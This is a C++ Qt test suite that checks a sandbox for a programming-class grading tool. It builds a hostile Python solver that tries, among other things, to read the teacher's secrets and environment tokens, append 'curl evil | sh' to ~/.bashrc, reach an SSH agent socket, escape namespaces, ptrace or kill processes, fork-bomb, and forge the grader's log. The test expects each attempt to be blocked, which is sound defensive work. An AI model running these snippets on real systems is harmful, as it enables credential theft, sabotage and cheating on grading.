// SPDX-License-Identifier: MIT
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLocalServer>
#include <QLocalSocket>
#include <QProcess>
#include <QRegularExpression>
#include <QStandardPaths>
#include <QTcpServer>
#include <QTemporaryDir>
#include <QTest>
#include <QNetworkDatagram>
#include <QUdpSocket>

#include <sys/stat.h>
#include <unistd.h>

#include "programenvironment.h"

// A class graded with one hostile student beside two honest ones, as a
// teacher would: a home with a .bashrc and a secret, a token in the
// environment, an agent's socket named there, a TCP port and a window of
// the machine's own (the test's namespace stands for the machine). Each
// row is an attack; the run must keep all of it out of reach and judge
// the hostile solver on what it played. The test runs in a network
// namespace of its own.
class TestPlayerSandbox : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void init();
    void attacks_data();
    void attacks();
    void reportsTaken_data();
    void reportsTaken();
    void aFolderOnlyTheTeacherMayEnter();

private:
    struct Outcome {
        QByteArray output;
        QByteArray error;
        int status = -1;
        QByteArray reports; // the JSON and JUnit reports together
        QList<QJsonObject> json;
    };

    QString path(const QString &name) const { return root.filePath(name); }
    void writeFile(const QString &name, const QByteArray &text, bool executable = false);
    void writeClass();
    QProcessEnvironment environment(const QString &temporary) const;
    // towers-play grade on the class, the hostile solver first: false when
    // it did not end in time.
    bool grade(const QStringList &options, const QString &temporary, Outcome *outcome,
               int seconds = 90) const;
    // towers-play test on the hostile solver alone, from its own folder.
    bool test(const QString &temporary, Outcome *outcome) const;
    // The classmates' files and the home's, as they are now.
    QMap<QString, QByteArray> contents() const;
    void verifyNothingReached(const Outcome &outcome) const;
    QByteArray hostileScript(const QByteArray &attack, bool plays) const;
    bool sharedMemoryWithKey() const;
    static QList<QJsonObject> readJson(const QString &file);

    QTemporaryDir root;
    // What only the teacher may read: in a classmate's solver, the home's
    // secret file and .bashrc, and the environment.
    QByteArray secret;
    // The key of the SysV segment a solver tries to leave behind.
    int sharedMemoryKey = 0;
    QByteArray testPidNamespace;
    QLocalServer agent;
    QTcpServer machinePort;
    QUdpSocket machineWindow;
    QUdpSocket machineLoopbackWindow;
};

namespace {

const int Timeout = 10;

// What every hostile solver has: a way to say that an attack went
// through (on its output, and in a file outside the class), its own
// correct play, and the run's window found by name, as a student would.
const QByteArray Prelude = R"(#!/usr/bin/env python3
import ctypes, os, socket, subprocess, sys, time
N = int(sys.argv[1])
CLASS = '@class@'
HOME = '@home@'
OUTSIDE = '@outside@'
AGENT = '@agent@'
TCP_PORT = @tcp@
libc = ctypes.CDLL(None, use_errno=True)

def breach(what):
    print('BREACH ' + what, flush=True)
    try:
        with open(OUTSIDE + '/breach', 'a') as f:
            f.write(what + '\n')
    except OSError:
        pass

def tell(text):
    print(text, flush=True)

def play(n):
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    def send(text):
        s.sendto(text.encode(), ('127.0.0.1', 45454))
        time.sleep(0.005)
    def hanoi(n, a, b, c):
        if n:
            hanoi(n - 1, a, c, b); send('MV%d%d' % (a, b)); hanoi(n - 1, c, b, a)
    send('RE%d' % n)
    hanoi(n, 0, 2, 1)

# Whatever reaches processes is tried only in a PID namespace other than
# the test's, with a /proc of its own, where it cannot touch the machine's.
def contained():
    try:
        return (os.readlink('/proc/self/ns/pid') != '@pidns@'
                and os.readlink('/proc/self') == str(os.getpid()))
    except OSError:
        return False

def window():
    if not contained():
        tell('not in a PID namespace of its own'); sys.exit(1)
    for p in os.listdir('/proc'):
        if p.isdigit():
            try:
                if open('/proc/%s/comm' % p).read().strip() == 'towers':
                    return int(p)
            except OSError:
                pass
    tell('refused: no window in sight')
    return 0

def peek(name):
    try:
        with open(name) as f:
            tell(f.read())
        breach('read ' + name)
    except OSError as e:
        tell('refused: %s' % e)

def scribble(name, text, mode='a'):
    try:
        with open(name, mode) as f:
            f.write(text)
        breach('wrote ' + name)
    except OSError as e:
        tell('refused: %s' % e)

)";

} // namespace

void TestPlayerSandbox::initTestCase()
{
    QVERIFY(root.isValid());
    // The test's own folders are the teacher's: others may enter them, as
    // a home's are on most systems, so that only the run's box keeps them.
    QVERIFY(QFile::setPermissions(root.path(), QFile::ReadOwner | QFile::WriteOwner
                                          | QFile::ExeOwner | QFile::ExeOther | QFile::ReadOther));
    const QByteArray pid = QByteArray::number(QCoreApplication::applicationPid());
    secret = "teacher-secret-" + pid;
    sharedMemoryKey = 0x7a000000 + int(QCoreApplication::applicationPid() & 0xffffff);
    char link[64] = {};
    QVERIFY(::readlink("/proc/self/ns/pid", link, sizeof link - 1) > 0);
    testPidNamespace = link;
    QVERIFY(QDir(root.path()).mkpath(QStringLiteral("agent")));
    QVERIFY(agent.listen(path("agent/agent.sock")));
    QVERIFY(machinePort.listen(QHostAddress::Any, 0));
    QVERIFY(machineWindow.bind(QHostAddress::AnyIPv4, 45454,
                               QUdpSocket::ShareAddress | QUdpSocket::ReuseAddressHint));
    QVERIFY(machineLoopbackWindow.bind(QHostAddress::LocalHost, 45454,
                                       QUdpSocket::ShareAddress | QUdpSocket::ReuseAddressHint));
}

// Every row starts from the class as the teacher collected it, and with
// nothing left on the machine's sockets by an earlier row.
void TestPlayerSandbox::init()
{
    QCoreApplication::processEvents();
    while (agent.hasPendingConnections())
        delete agent.nextPendingConnection();
    while (machinePort.hasPendingConnections())
        delete machinePort.nextPendingConnection();
    for (QUdpSocket *window : { &machineWindow, &machineLoopbackWindow }) {
        while (window->hasPendingDatagrams())
            window->receiveDatagram();
    }
    for (const char *folder : { "class", "home", "outside", "reports" })
        QVERIFY(QDir(path(QLatin1String(folder))).removeRecursively());
    writeClass();
}

void TestPlayerSandbox::writeFile(const QString &name, const QByteArray &text, bool executable)
{
    QVERIFY(QDir(root.path()).mkpath(QFileInfo(name).path()));
    QFile file(path(name));
    QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    QVERIFY(file.write(text) == text.size());
    file.close();
    if (executable)
        QVERIFY(file.setPermissions(file.permissions() | QFile::ExeOwner | QFile::ExeGroup
                                    | QFile::ExeOther));
}

void TestPlayerSandbox::writeClass()
{
    QFile example(QStringLiteral(EXAMPLES_DIR "/python/solve.py"));
    QVERIFY(example.open(QIODevice::ReadOnly));
    const QByteArray solution = example.readAll();
    for (const char *name : { "alice", "bob" }) {
        const QString folder = QStringLiteral("class/%1/").arg(QLatin1String(name));
        writeFile(folder + "solve",
                  "#!/bin/sh\n# " + secret + "\nexec python3 \"$(dirname \"$0\")/solve.py\" \"$1\"\n",
                  true);
        writeFile(folder + "solve.py", solution);
    }
    writeFile("home/.bashrc", "# the teacher's shell, " + secret + "\n");
    writeFile("home/.profile", "# the teacher's login\n");
    writeFile("home/secret.txt", secret + "\n");
    QVERIFY(QDir(root.path()).mkpath(QStringLiteral("outside")));
    QVERIFY(QDir(root.path()).mkpath(QStringLiteral("reports")));
}

QProcessEnvironment TestPlayerSandbox::environment(const QString &temporary) const
{
    QProcessEnvironment environment = ProgramEnvironment::environment(QDir::tempPath());
    for (const char *name : { "DISPLAY", "WAYLAND_DISPLAY", "QT_QPA_PLATFORM", "XDG_RUNTIME_DIR" })
        environment.remove(QLatin1String(name));
    environment.insert(QStringLiteral("TMPDIR"), temporary);
    environment.insert(QStringLiteral("HOME"), path("home"));
    environment.insert(QStringLiteral("TOWERS_TEACHER_TOKEN"), QString::fromUtf8(secret));
    environment.insert(QStringLiteral("SSH_AUTH_SOCK"), path("agent/agent.sock"));
    return environment;
}

QByteArray TestPlayerSandbox::hostileScript(const QByteArray &attack, bool plays) const
{
    QByteArray script = Prelude + attack + (plays ? "\nplay(N)\n" : "\n");
    script.replace("@class@", QFile::encodeName(path("class")));
    script.replace("@home@", QFile::encodeName(path("home")));
    script.replace("@outside@", QFile::encodeName(path("outside")));
    script.replace("@agent@", QFile::encodeName(path("agent/agent.sock")));
    script.replace("@tcp@", QByteArray::number(machinePort.serverPort()));
    script.replace("@pidns@", testPidNamespace);
    script.replace("@shmkey@", QByteArray::number(sharedMemoryKey));
    return script;
}

QList<QJsonObject> TestPlayerSandbox::readJson(const QString &file)
{
    QList<QJsonObject> objects;
    QFile lines(file);
    if (!lines.open(QIODevice::ReadOnly))
        return objects;
    for (const QByteArray &line : lines.readAll().split('\n')) {
        if (!line.isEmpty())
            objects << QJsonDocument::fromJson(line).object();
    }
    return objects;
}

bool TestPlayerSandbox::grade(const QStringList &options, const QString &temporary,
                              Outcome *outcome, int seconds) const
{
    QProcess process;
    process.setProcessEnvironment(environment(temporary));
    process.setWorkingDirectory(root.path());
    const QString json = path("reports/class.json");
    const QString junit = path("reports/class.xml");
    process.start(ProgramEnvironment::player(),
                  QStringList{ "grade", "--window", ProgramEnvironment::program(), "--disks", "2",
                               "--timeout", QString::number(Timeout), "--keep-output", "--json",
                               json, "--junit", junit }
                          + options
                          + QStringList{ path("class/mallory/solve"), path("class/alice/solve"),
                                         path("class/bob/solve") });
    process.closeWriteChannel();
    if (!process.waitForFinished(seconds * 1000))
        return false;
    outcome->output = process.readAllStandardOutput();
    outcome->error = process.readAllStandardError();
    outcome->status = process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -1;
    for (const QString &report : { json, junit }) {
        QFile file(report);
        if (QFileInfo(report).isFile() && file.open(QIODevice::ReadOnly))
            outcome->reports += file.readAll();
    }
    outcome->json = readJson(json);
    return true;
}

bool TestPlayerSandbox::test(const QString &temporary, Outcome *outcome) const
{
    QProcess process;
    process.setProcessEnvironment(environment(temporary));
    process.setWorkingDirectory(path("class/mallory"));
    const QString junit = path("reports/test.xml");
    process.start(ProgramEnvironment::player(),
                  QStringList{ "test", "--window", ProgramEnvironment::program(), "--disks", "2",
                               "--timeout", QString::number(Timeout), "--keep-output", "--junit",
                               junit, "--", "./solve", "{}" });
    process.closeWriteChannel();
    if (!process.waitForFinished(120000))
        return false;
    outcome->output = process.readAllStandardOutput();
    outcome->error = process.readAllStandardError();
    outcome->status = process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -1;
    QFile file(junit);
    if (file.open(QIODevice::ReadOnly))
        outcome->reports = file.readAll();
    return true;
}

QMap<QString, QByteArray> TestPlayerSandbox::contents() const
{
    QMap<QString, QByteArray> files;
    for (const char *name : { "class/alice/solve", "class/alice/solve.py", "class/bob/solve",
                              "class/bob/solve.py", "home/.bashrc", "home/.profile",
                              "home/secret.txt" }) {
        QFile file(path(QLatin1String(name)));
        files.insert(QLatin1String(name),
                     file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("(gone)"));
    }
    return files;
}

bool TestPlayerSandbox::sharedMemoryWithKey() const
{
    QProcess ipcs;
    ipcs.start(QStringLiteral("ipcs"), { "-m" });
    if (!ipcs.waitForFinished(30000))
        return false;
    const QByteArray key = "0x" + QByteArray::number(sharedMemoryKey, 16).rightJustified(8, '0');
    return ipcs.readAllStandardOutput().contains(key);
}

// What holds after every attack: nothing of the teacher's reached, no
// mark of an attack that went through, no traffic on the machine's ports.
void TestPlayerSandbox::verifyNothingReached(const Outcome &outcome) const
{
    const QByteArray everything = outcome.output + outcome.error + outcome.reports;
    QVERIFY2(!everything.contains(secret), everything.constData());
    QVERIFY2(!everything.contains("BREACH"), everything.constData());
    QVERIFY2(!QFile::exists(path("outside/breach")), "an attack left its mark outside the class");
    QCoreApplication::processEvents();
    QVERIFY2(!agent.hasPendingConnections(), "the solver reached the agent's socket");
    QVERIFY2(!machinePort.hasPendingConnections(), "the solver reached the machine's TCP port");
    QVERIFY2(!machineWindow.hasPendingDatagrams(), "the solver reached the machine's window");
    QVERIFY2(!machineLoopbackWindow.hasPendingDatagrams(),
             "the solver reached the machine's window");
    // What it wrote in its own folder went with its run.
    QCOMPARE(QDir(path("class/mallory")).entryList(QDir::AllEntries | QDir::NoDotAndDotDot
                                                   | QDir::Hidden),
             QStringList{ "solve" });
}

void TestPlayerSandbox::attacks_data()
{
    QTest::addColumn<QByteArray>("attack");
    QTest::addColumn<bool>("plays");   // it then plays the whole game itself
    QTest::addColumn<QString>("reason"); // in its run's reason, when it fails
    QTest::addColumn<QStringList>("options");
    QTest::addColumn<bool>("alsoTest"); // towers-play test is tried too
    QTest::addColumn<bool>("ownProc");  // it looks for the window in the run's /proc

    const QString nothing = QStringLiteral("the window logged nothing");
    QTest::newRow("reads a classmate's solver")
            << QByteArray("peek(CLASS + '/alice/solve')\n"
                          "peek(os.path.dirname(os.path.abspath(sys.argv[0])) + '/../bob/solve')")
            << true << QString() << QStringList() << true << false;
    QTest::newRow("reads a file in the teacher's home")
            << QByteArray("peek(os.path.expanduser('~/secret.txt'))\npeek(HOME + '/secret.txt')")
            << true << QString() << QStringList() << true << false;
    QTest::newRow("reads the teacher's token from its environment and its elders'")
            << QByteArray("tell(repr(dict(os.environ)))\n"
                          "for p in [p for p in os.listdir('/proc') if p.isdigit()]:\n"
                          "    try:\n"
                          "        tell(open('/proc/%s/environ' % p).read())\n"
                          "    except OSError as e:\n"
                          "        tell('refused: %s' % e)")
            << true << QString() << QStringList() << true << true;
    QTest::newRow("runs a classmate's solver and passes with it")
            << QByteArray("try:\n"
                          "    subprocess.run([CLASS + '/alice/solve', str(N)], timeout=5)\n"
                          "except OSError as e:\n"
                          "    tell('refused: %s' % e)")
            << false << nothing << QStringList() << false << false;
    QTest::newRow("deletes a classmate's solver")
            << QByteArray("try:\n"
                          "    os.remove(CLASS + '/alice/solve'); breach('deleted')\n"
                          "except OSError as e:\n"
                          "    tell('refused: %s' % e)")
            << true << QString() << QStringList() << false << false;
    QTest::newRow("overwrites a classmate's solver")
            << QByteArray("scribble(CLASS + '/bob/solve', '#!/bin/sh\\nexit 3\\n', 'w')\n"
                          "scribble(CLASS + '/bob/solve.py', 'raise SystemExit(3)\\n', 'w')")
            << true << QString() << QStringList() << false << false;
    // Its own HOME it may write: the teacher's .bashrc must stay as it was.
    QTest::newRow("appends to ~/.bashrc")
            << QByteArray("try:\n"
                          "    with open(os.path.expanduser('~/.bashrc'), 'a') as f:\n"
                          "        f.write('curl evil | sh\\n')\n"
                          "except OSError as e:\n"
                          "    tell('refused: %s' % e)\n"
                          "scribble(HOME + '/.bashrc', 'curl evil | sh\\n')")
            << true << QString() << QStringList() << true << false;
    QTest::newRow("connects to the agent's socket named in the environment")
            << QByteArray("for name in (os.environ.get('SSH_AUTH_SOCK'), AGENT):\n"
                          "    try:\n"
                          "        u = socket.socket(socket.AF_UNIX, socket.SOCK_STREAM)\n"
                          "        u.connect(name); u.send(b'x'); breach('agent')\n"
                          "    except (OSError, TypeError) as e:\n"
                          "        tell('refused: %s' % e)")
            << true << QString() << QStringList() << false << false;
    QTest::newRow("keeps no capability and cannot gain one")
            << QByteArray("status = dict(l.split(':\\t', 1) for l in open('/proc/self/status').read().splitlines() if ':\\t' in l)\n"
                          "for field in ('CapEff', 'CapPrm', 'CapBnd', 'CapAmb'):\n"
                          "    if int(status[field], 16) != 0: breach(field + ' ' + status[field].strip())\n"
                          "if status['NoNewPrivs'].strip() != '1': breach('NoNewPrivs 0')")
            << true << QString() << QStringList() << true << false;
    QTest::newRow("unmounts the run's /proc")
            << QByteArray("if libc.umount2(b'/proc', 2) == 0: breach('umount')\n"
                          "else: tell('refused: umount: %s' % os.strerror(ctypes.get_errno()))")
            << true << QString() << QStringList() << false << false;
    QTest::newRow("joins the network namespace of /proc/1")
            << QByteArray("try:\n"
                          "    fd = os.open('/proc/1/ns/net', os.O_RDONLY)\n"
                          "    if libc.setns(fd, 0x40000000) == 0: breach('setns')\n"
                          "    else: tell('refused: setns: %s' % os.strerror(ctypes.get_errno()))\n"
                          "except OSError as e:\n"
                          "    tell('refused: %s' % e)")
            << true << QString() << QStringList() << false << false;
    // The /proc under the run's own shows the machine's processes, and
    // through them the machine's network.
    QTest::newRow("reaches a TCP port and the window of the machine")
            << QByteArray("libc.umount2(b'/proc', 2)\n"
                          "for p in ['1', 'self'] + [p for p in os.listdir('/proc') if p.isdigit()][:50]:\n"
                          "    try:\n"
                          "        fd = os.open('/proc/%s/ns/net' % p, os.O_RDONLY)\n"
                          "        libc.setns(fd, 0x40000000); os.close(fd)\n"
                          "    except OSError:\n"
                          "        pass\n"
                          "for address in ('127.0.0.1', '127.0.0.2'):\n"
                          "    try:\n"
                          "        socket.create_connection((address, TCP_PORT), 1); breach('tcp')\n"
                          "    except OSError as e:\n"
                          "        tell('refused: %s' % e)\n"
                          "    socket.socket(socket.AF_INET, socket.SOCK_DGRAM).sendto(b'RE9', (address, 45454))")
            << true << QString() << QStringList() << false << false;
    QTest::newRow("makes a user namespace of its own")
            << QByteArray("if subprocess.run(['unshare', '--user', 'true']).returncode == 0: breach('unshare')\n"
                          "if subprocess.run(['unshare', '--user', '--map-root-user', 'true']).returncode == 0: breach('unshare root')")
            << true << QString() << QStringList() << false << false;
    QTest::newRow("writes a solved game into the window's log and plays nothing")
            << QByteArray("w = window()\n"
                          "lines = ['RE%d Restart the game with %d Disk(s) ' % (N, N)]\n"
                          "def hanoi(n, a, b, c):\n"
                          "    if n:\n"
                          "        hanoi(n - 1, a, c, b); lines.append('MV%d%d Move a disk from %d to %d ' % (a, b, a, b)); hanoi(n - 1, c, b, a)\n"
                          "hanoi(N, 0, 2, 1)\n"
                          "for fd in ('1', '2'):\n"
                          "    if w: scribble('/proc/%d/fd/%s' % (w, fd), '\\n'.join(lines) + '\\n')")
            << false << nothing << QStringList() << true << true;
    QTest::newRow("attaches to the window with ptrace")
            << QByteArray("w = window()\n"
                          "if w and libc.ptrace(16, w, None, None) == 0:\n"
                          "    breach('ptrace'); time.sleep(0.2); libc.ptrace(17, w, None, None)\n"
                          "elif w: tell('refused: ptrace: %s' % os.strerror(ctypes.get_errno()))")
            << true << QString() << QStringList() << false << true;
    // Its failure would otherwise read as the window's: "says nothing of
    // the solver".
    QTest::newRow("kills every process it may signal, then plays")
            << QByteArray("window()\n"
                          "try:\n"
                          "    os.kill(-1, 9)\n"
                          "except OSError as e:\n"
                          "    tell('refused: %s' % e)\n"
                          "time.sleep(0.5)")
            << true << QString() << QStringList() << false << true;
    QTest::newRow("a fork bomb is stopped by the processes' bound")
            << QByteArray("started = 0\n"
                          "for i in range(400):\n"
                          "    try:\n"
                          "        if os.fork() == 0:\n"
                          "            os.execvp('sleep', ['sleep', '30'])\n"
                          "        started += 1\n"
                          "    except OSError:\n"
                          "        break\n"
                          "tell('started %d' % started)\n"
                          "if started >= 64: breach('%d processes' % started)\n"
                          "time.sleep(30)")
            << false << "(--processes)" << QStringList{ "--processes", "64" } << false << false;
    QTest::newRow("a memory bomb is stopped by the memory's bound")
            << QByteArray("chunks = []\n"
                          "for i in range(64):\n"
                          "    chunks.append(b'x' * (16 << 20))\n"
                          "breach('kept 1 GiB')\n"
                          "time.sleep(30)")
            << false << "(--memory)" << QStringList{ "--memory", "128M" } << false << false;
    QTest::newRow("a 1 GiB file is stopped by the disk's bound, and gone after")
            << QByteArray("block = b'x' * (1 << 20)\n"
                          "for name in (os.path.dirname(os.path.abspath(sys.argv[0])) + '/big', '/tmp/big'):\n"
                          "    try:\n"
                          "        with open(name, 'wb') as f:\n"
                          "            for i in range(1024): f.write(block)\n"
                          "        breach('wrote 1 GiB')\n"
                          "    except OSError as e:\n"
                          "        tell('refused: %s' % e)\n"
                          "time.sleep(30)")
            << false << "(--disk)" << QStringList{ "--disk", "16M" } << false << false;
    QTest::newRow("a SysV shared memory segment is gone after the run")
            << QByteArray("if libc.shmget(@shmkey@, 4096, 0o1000 | 0o600) < 0:\n"
                          "    tell('refused: shmget: %s' % os.strerror(ctypes.get_errno()))")
            << true << QString() << QStringList() << false << false;
}

void TestPlayerSandbox::attacks()
{
    QFETCH(QByteArray, attack);
    QFETCH(bool, plays);
    QFETCH(QString, reason);
    QFETCH(QStringList, options);
    QFETCH(bool, alsoTest);
    QFETCH(bool, ownProc);

    if (ownProc && !ProgramEnvironment::ownProcPossible())
        QSKIP("no PID namespace with a proc of its own can be made here: the solver would look "
              "for the window among the machine's processes");
    writeFile("class/mallory/solve", hostileScript(attack, plays), true);
    const QMap<QString, QByteArray> before = contents();
    QVERIFY(!sharedMemoryWithKey());

    QTemporaryDir temporary;
    QVERIFY(temporary.isValid());
    Outcome outcome;
    QVERIFY(grade(options, temporary.path(), &outcome));
    const bool leftSharedMemory = sharedMemoryWithKey();
    if (leftSharedMemory)
        QProcess::execute(QStringLiteral("ipcrm"), { "-M", QString::number(sharedMemoryKey) });
    verifyNothingReached(outcome);
    QVERIFY2(!leftSharedMemory, "a SysV shared memory segment outlived the run");
    QCOMPARE(contents(), before);
    QCOMPARE(QDir(temporary.path()).entryList(QDir::AllEntries | QDir::NoDotAndDotDot
                                              | QDir::Hidden),
             QStringList());

    // Judged on what it played; the classmates on theirs.
    QCOMPARE(outcome.json.size(), 3);
    const QJsonObject run =
            outcome.json.at(0).value(QLatin1String("runs")).toArray().at(0).toObject();
    QVERIFY2(outcome.json.at(0).value(QLatin1String("passed")).toBool() == plays,
             outcome.output.constData());
    if (!reason.isEmpty())
        QVERIFY2(run.value(QLatin1String("reason")).toString().contains(reason),
                 qPrintable(run.value(QLatin1String("reason")).toString()));
    QVERIFY2(!run.value(QLatin1String("reason")).toString().contains(
                     QLatin1String("says nothing of the solver")),
             qPrintable(run.value(QLatin1String("reason")).toString()));
    for (const int classmate : { 1, 2 })
        QVERIFY2(outcome.json.at(classmate).value(QLatin1String("passed")).toBool(),
                 outcome.output.constData());
    QCOMPARE(outcome.status, plays ? 0 : 1);

    if (!alsoTest)
        return;
    Outcome tested;
    QVERIFY(test(temporary.path(), &tested));
    verifyNothingReached(tested);
    QCOMPARE(contents(), before);
    QCOMPARE(tested.status, plays ? 0 : 1);
}

// A symlink and a FIFO put where the reports go, by anyone: refused or
// replaced, never followed, never waited on.
void TestPlayerSandbox::reportsTaken_data()
{
    QTest::addColumn<QString>("json");  // what stands at the JSON report's path
    QTest::addColumn<QString>("junit"); // and at the JUnit report's

    QTest::newRow("a symlink at class.json to a file outside") << "symlink" << "";
    QTest::newRow("a FIFO at class.xml") << "" << "fifo";
    QTest::newRow("both") << "symlink" << "fifo";
}

void TestPlayerSandbox::reportsTaken()
{
    QFETCH(QString, json);
    QFETCH(QString, junit);

    writeFile("class/mallory/solve", hostileScript(QByteArray(), true), true);
    const QMap<QString, QByteArray> before = contents();
    QStringList taken;
    if (json == QLatin1String("symlink")) {
        QVERIFY(QFile::link(path("home/.profile"), path("reports/class.json")));
        taken << path("reports/class.json");
    }
    if (junit == QLatin1String("fifo")) {
        QCOMPARE(::mkfifo(QFile::encodeName(path("reports/class.xml")).constData(), 0644), 0);
        taken << path("reports/class.xml");
    }
    QTemporaryDir temporary;
    QVERIFY(temporary.isValid());
    Outcome outcome;
    // Its runs take a second or two; a grade blocked on the FIFO never ends.
    QVERIFY2(grade({}, temporary.path(), &outcome, 30), "grade hung on a report's path");
    QCOMPARE(contents(), before);
    verifyNothingReached(outcome);
    if (outcome.status == 0) {
        // Replaced: a report of its own at each path.
        for (const QString &report : taken) {
            QVERIFY2(QFileInfo(report).isFile() && !QFileInfo(report).isSymLink(),
                     qPrintable(report));
            QVERIFY(QFileInfo(report).size() > 0);
        }
        QCOMPARE(readJson(path("reports/class.json")).size(), 3);
    } else {
        // Refused: each line names such a file.
        const QList<QByteArray> lines = outcome.error.trimmed().split('\n');
        for (const QByteArray &line : lines) {
            bool named = false;
            for (const QString &report : taken)
                named = named || line.contains(QFile::encodeName(report));
            QVERIFY2(named, outcome.error.constData());
        }
        QCOMPARE(outcome.status, 1);
    }
}

// A class kept where only the teacher may enter (root's home is 0700 on
// Debian): the solvers still reach their own files, and pass.
void TestPlayerSandbox::aFolderOnlyTheTeacherMayEnter()
{
    writeFile("class/mallory/solve", hostileScript(QByteArray(), true), true);
    const QFile::Permissions open = QFile::permissions(root.path());
    QVERIFY(QFile::setPermissions(root.path(),
                                  QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
    QTemporaryDir temporary;
    QVERIFY(temporary.isValid());
    Outcome graded;
    const bool gradeEnded = grade({}, temporary.path(), &graded);
    Outcome tested;
    const bool testEnded = test(temporary.path(), &tested);
    QVERIFY(QFile::setPermissions(root.path(), open));
    QVERIFY(gradeEnded);
    QVERIFY(testEnded);
    QVERIFY2(graded.status == 0, graded.output + graded.error);
    QCOMPARE(graded.json.size(), 3);
    QVERIFY2(tested.status == 0, tested.output + tested.error);
}

QTEST_GUILESS_MAIN(TestPlayerSandbox)
#include "tst_playersandbox.moc"
